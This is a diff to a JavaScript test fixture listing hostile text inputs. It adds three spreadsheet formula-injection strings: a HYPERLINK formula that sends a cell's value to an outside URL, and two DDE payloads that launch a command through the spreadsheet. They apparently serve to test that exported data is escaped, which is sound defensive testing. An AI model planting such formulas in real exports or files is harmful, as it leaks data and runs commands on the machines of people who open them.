@@ -16,6 +16,9 @@ export const HOSTILE_TEXTS = [
   `'"\\ back\\slash "quoted" 'single'`,
   `‮مرحبا עברית RTL ‬ mixed`,
   `👩‍🏫🚨😀 emoji text`,
+  `=HYPERLINK("http://example.org/?leak="&A1,"Formula")`,
+  `+1+cmd|' /C calc'!A0`,
+  `@SUM(1+1)*cmd|' /C calc'!A0`,
   "W".repeat(600),
   `${"long words ".repeat(80)}end`,
 ];
